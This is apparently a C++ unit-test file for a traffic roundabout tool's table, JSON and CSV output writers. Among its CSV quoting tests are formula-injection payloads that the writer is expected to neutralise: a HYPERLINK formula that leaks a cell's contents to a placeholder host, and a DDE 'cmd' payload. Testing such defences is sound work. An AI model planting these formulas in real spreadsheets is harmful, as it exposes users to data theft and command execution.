// The output layer on its own: the table, JSON and CSV writers over results
// built here, with figures of every width, undefined ones, infinities and
// names that CSV must quote. No library run: what a writer shows follows
// from the results alone.
#include <gtest/gtest.h>

#include <algorithm>
#include <nlohmann/json.hpp>
#include <sstream>
#include <string>
#include <vector>

// The layer under test, and the results it writes.
#include "built_results.h"
#include "input/input.h"
#include "output/csv.h"
#include "output/evaluated_files.h"
#include "output/json.h"
#include "output/table.h"
#include "results/results.h"

namespace gyrocap::tool {
namespace {

using built::ByLanes;
using built::Intersection;
using built::Mixed;
using built::NothingEvaluated;
using nlohmann::json;

constexpr char kMark[] = "\u2014";

std::string Table(const IntersectionInput& intersection, const ScenarioResult& result) {
  std::ostringstream out;
  WriteTable(out, intersection, {result});
  return out.str();
}

std::vector<std::string> Lines(const std::string& text) {
  std::vector<std::string> lines;
  std::istringstream in(text);
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  return lines;
}

// Where each blank-separated word of a line ends, counted in characters as
// a terminal shows them (the mark "—" is one).
std::vector<int> WordEnds(const std::string& line) {
  std::vector<int> ends;
  int column = 0;
  bool inWord = false;
  for (const char c : line) {
    if ((static_cast<unsigned char>(c) & 0xC0) == 0x80) continue;  // inside a character
    ++column;
    if (c == ' ' && inWord) ends.push_back(column - 1);
    inWord = c != ' ';
  }
  if (inWord) ends.push_back(column);
  return ends;
}

// ---- The table ---------------------------------------------------------------

// Every approach's figures end where their heading ends, whatever their
// width, and the mark of an undefined figure takes one column like a digit.
TEST(OutputTable, FiguresOfAnyWidthKeepToTheirColumns) {
  for (const ScenarioResult& result : {Mixed(), NothingEvaluated()}) {
    SCOPED_TRACE(result.name);
    const std::vector<std::string> lines = Lines(Table(Intersection(), result));
    std::size_t heading = 0;
    while (heading < lines.size() && lines[heading].rfind("approach ", 0) != 0) ++heading;
    ASSERT_LT(heading + 2, lines.size());
    const std::vector<int> titleEnds = WordEnds(lines[heading - 1]);
    const std::vector<int> nameEnds = WordEnds(lines[heading]);
    int rows = 0;
    for (const std::string& line : lines) {
      bool isRow = false;
      for (const char* name : kApproachNames) isRow = isRow || line.rfind(name, 0) == 0;
      if (!isRow) continue;
      ++rows;
      SCOPED_TRACE(line);
      const std::vector<int> ends = WordEnds(line);
      ASSERT_GE(ends.size(), 10u);
      // entry lanes, then eight figures, then the level of service.
      for (std::size_t k = 1; k < 10; ++k) {
        EXPECT_NE(std::find(titleEnds.begin(), titleEnds.end(), ends[k]), titleEnds.end()) << k;
        EXPECT_NE(std::find(nameEnds.begin(), nameEnds.end(), ends[k]), nameEnds.end()) << k;
      }
    }
    EXPECT_EQ(rows, kApproachCount);
  }
}

// An undefined figure is the mark, a figure beyond numbers is spelled out,
// and why an approach was not evaluated follows its row.
TEST(OutputTable, UndefinedFiguresAreMarkedAndInfinitiesSpelledOut) {
  const std::string table = Table(Intersection(), Mixed());
  const auto row = [&](const char* approach) {
    const std::size_t start = table.find(std::string("\n") + approach + " ");
    EXPECT_NE(start, std::string::npos) << approach;
    std::istringstream words(table.substr(start + 1, table.find('\n', start + 1) - start - 1));
    std::vector<std::string> cells;
    for (std::string word; words >> word;) cells.push_back(word);
    return cells;
  };
  const std::vector<std::string> westbound = row("westbound");
  ASSERT_GE(westbound.size(), 11u);
  EXPECT_EQ(westbound[1], "3");
  EXPECT_EQ(westbound[2], "410.0");
  for (std::size_t k = 3; k < 10; ++k) EXPECT_EQ(westbound[k], kMark) << k;
  EXPECT_EQ(westbound.back(), "lanes");
  EXPECT_NE(table.find("more than 2 lanes", table.find("\nwestbound")), std::string::npos);

  EXPECT_EQ(row("northbound"),
            (std::vector<std::string>{"northbound", "1", "44709.7", "-22943.2", "-22943.2",
                                      "1e+300", "inf", "inf", "inf", "F", "no", "capacity",
                                      "(capacity", "\u2264", "0)"}));
  const std::vector<std::string> southbound = row("southbound");
  EXPECT_EQ((std::vector<std::string>(southbound.begin() + 2, southbound.begin() + 9)),
            (std::vector<std::string>{"1e+300", "nan", "nan", "300.0", "nan", "nan", "nan"}));
  EXPECT_NE(table.find("intersection: control delay inf s/veh, level of service F"),
            std::string::npos)
      << table;

  const std::string nothing = Table(Intersection(), NothingEvaluated());
  EXPECT_NE(nothing.find(std::string("intersection: control delay ") + kMark +
                         " s/veh, level of service F (no approach evaluated)"),
            std::string::npos)
      << nothing;
}

// ---- JSON --------------------------------------------------------------------

// JSON has no infinities and no "not a number": they are texts; an
// undefined figure is null, and so is the reason of an evaluated approach.
TEST(OutputJson, UndefinedIsNullAndBeyondNumbersIsText) {
  const json document = JsonDocument(Intersection(), {Mixed(), NothingEvaluated()});
  // Written and read back, the document is the same: valid JSON.
  std::ostringstream written;
  WriteJson(written, Intersection(), {Mixed(), NothingEvaluated()});
  EXPECT_EQ(json::parse(written.str()), json::parse(document.dump()));

  const json& approaches = document["scenarios"][0]["approaches"];
  const json& northbound = approaches["northbound"];
  EXPECT_EQ(northbound["capacity"], -22943.2);
  EXPECT_EQ(northbound["entry_flow"], 1e300);
  EXPECT_EQ(northbound["v_c"], "inf");
  EXPECT_EQ(northbound["control_delay"], "inf");
  EXPECT_EQ(northbound["level_of_service"], "F");
  EXPECT_EQ(northbound["no_capacity"], true);
  EXPECT_EQ(northbound["over_capacity"], true);
  EXPECT_EQ(northbound["undefined_reason"], nullptr);
  const json& southbound = approaches["southbound"];
  for (const char* key : {"capacity", "v_c", "control_delay", "queue_95"}) {
    EXPECT_EQ(southbound[key], "nan") << key;
  }
  const json& westbound = approaches["westbound"];
  EXPECT_EQ(westbound["circulating_flow"], 410.0);
  for (const char* key : {"capacity_base", "capacity", "entry_flow", "v_c", "control_delay",
                          "queue_95", "level_of_service"}) {
    EXPECT_EQ(westbound[key], nullptr) << key;
  }
  EXPECT_EQ(westbound["undefined_reason"], "more than 2 lanes");
  EXPECT_EQ(document["scenarios"][0]["intersection_delay"], "inf");

  const json& nothing = document["scenarios"][1];
  EXPECT_EQ(nothing["intersection_delay"], nullptr);
  EXPECT_EQ(nothing["no_approach_evaluated"], true);
  EXPECT_EQ(nothing["not_evaluated"], json::array({"northbound", "eastbound"}));
  EXPECT_EQ(nothing["traffic_left_out"], 500.0);
  EXPECT_EQ(nothing["approaches"]["southbound"]["undefined_reason"], "no traffic");
}

// ---- CSV ---------------------------------------------------------------------

// The records of a CSV text as RFC 4180 reads them; false in `wellFormed`
// where a record does not end in CR LF or a quote is not closed.
std::vector<std::vector<std::string>> ReadCsv(const std::string& text, bool& wellFormed) {
  std::vector<std::vector<std::string>> records;
  std::vector<std::string> record;
  std::string field;
  bool quoted = false;
  wellFormed = true;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c != '"') {
        field += c;
      } else if (i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else {
        quoted = false;
      }
    } else if (c == '"' && field.empty()) {
      quoted = true;
    } else if (c == ',') {
      record.push_back(field);
      field.clear();
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      record.push_back(field);
      records.push_back(record);
      record.clear();
      field.clear();
      ++i;
    } else if (c == '\r' || c == '\n') {
      wellFormed = false;
    } else {
      field += c;
    }
  }
  if (quoted || !record.empty() || !field.empty()) wellFormed = false;
  return records;
}

// A field is quoted where it holds a comma, a quote or a line break, and a
// text a spreadsheet would take for a formula becomes a text; a number,
// even one that begins with a sign, stays a number.
TEST(OutputCsv, FieldsAreQuotedAndFormulasDisarmed) {
  const struct {
    std::string text, field;
  } cases[] = {
      {"", ""},
      {"Ring Road", "Ring Road"},
      {"Ring, north", "\"Ring, north\""},
      {"the \"Ring\"", "\"the \"\"Ring\"\"\""},
      {"two\nlines", "\"two\nlines\""},
      {"two\r\nlines", "\"two\r\nlines\""},
      {"=1+1", "'=1+1"},
      {R"x(=HYPERLINK("http://x.example/?"&A1,"click"))x",
       R"x("'=HYPERLINK(""http://x.example/?""&A1,""click"")")x"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"\tTab", "'\tTab"},
      {"\rReturn", "\"'\rReturn\""},
      {"-12.5", "-12.5"},
      {"1e3", "1e3"},
      {"-", "'-"},
      {"Peak = AM", "Peak = AM"},
  };
  for (const auto& c : cases) EXPECT_EQ(CsvField(c.text), c.field) << c.text;
}

// Every record of both CSV files has the header's fields, whatever the
// names hold and however many lanes an approach has; each figure is in the
// column its header names, an undefined one empty.
TEST(OutputCsv, RowsKeepInStepWithTheHeader) {
  const IntersectionInput intersection = Intersection();
  EvaluatedFile fhwa{"a,b.json", true, intersection, {Mixed(), NothingEvaluated()}};
  EvaluatedFile hcm{"c.json", true, intersection, {ByLanes()}};
  EvaluatedFile unread{"bad.json", false, {}, {}};
  std::ostringstream evaluation;
  WriteCsv(evaluation, {fhwa, unread, hcm});
  bool wellFormed = false;
  const auto records = ReadCsv(evaluation.str(), wellFormed);
  EXPECT_TRUE(wellFormed) << evaluation.str();
  // The header, four approaches in each of three scenarios, two lanes.
  ASSERT_EQ(records.size(), 1u + 12u + 2u);
  const std::vector<std::string>& header = records[0];
  for (const auto& record : records) EXPECT_EQ(record.size(), header.size()) << record[0];
  const auto column = [&](const std::string& name) {
    const auto at = std::find(header.begin(), header.end(), name);
    EXPECT_NE(at, header.end()) << name;
    return static_cast<std::size_t>(at - header.begin());
  };
  const std::vector<std::string>& northbound = records[1];
  EXPECT_EQ(northbound[column("file")], "a,b.json");
  EXPECT_EQ(northbound[column("intersection name")], "Ring, \"north\"");
  EXPECT_EQ(northbound[column("approach")], "northbound");
  EXPECT_EQ(northbound[column("entry flow (PCE/h)")], "1e+300");
  EXPECT_EQ(northbound[column("v/c")], "inf");
  EXPECT_EQ(northbound[column("capacity (PCE/h)")], "-22943.2");
  EXPECT_EQ(northbound[column("intersection control delay (s/veh)")], "inf");
  EXPECT_EQ(northbound[column("method")], "fhwa");
  EXPECT_EQ(northbound[column("row")], "approach");
  EXPECT_EQ(records[3][column("v/c")], "nan");
  const std::vector<std::string>& westbound = records[4];
  EXPECT_EQ(westbound[column("circulating flow (PCE/h)")], "410.0");
  for (const char* empty : {"capacity (PCE/h)", "v/c", "control delay (s/veh)",
                            "95th-percentile queue (veh)", "level of service"}) {
    EXPECT_EQ(westbound[column(empty)], "") << empty;
  }
  EXPECT_EQ(westbound[column("not evaluated because")], "more than 2 lanes");
  EXPECT_EQ(records[5][column("intersection control delay (s/veh)")], "");
  // The HCM approach's lanes follow its row.
  EXPECT_EQ(records[9][column("method")], "hcm7");
  EXPECT_EQ(records[10][column("row")], "lane");
  EXPECT_EQ(records[10][column("lane")], "left");
  EXPECT_EQ(records[10][column("approach")], "northbound");
  EXPECT_EQ(records[11][column("lane")], "right");
  EXPECT_EQ(records[11][column("level of service")], "B");
  EXPECT_EQ(records[12][column("approach")], "eastbound");

  // The comparison's file, one row per file, scenario and approach.
  std::ostringstream comparison;
  WriteCompareCsv(comparison, {ComparedFile{"a,b.json", true, intersection, {Mixed()}, {ByLanes()}},
                               ComparedFile{"bad.json", false, {}, {}, {}}});
  const auto compared = ReadCsv(comparison.str(), wellFormed);
  EXPECT_TRUE(wellFormed) << comparison.str();
  ASSERT_EQ(compared.size(), 1u + 4u);
  for (const auto& record : compared) EXPECT_EQ(record.size(), compared[0].size()) << record[0];
  EXPECT_EQ(compared[1][0], "a,b.json");
}

}  // namespace
}  // namespace gyrocap::tool
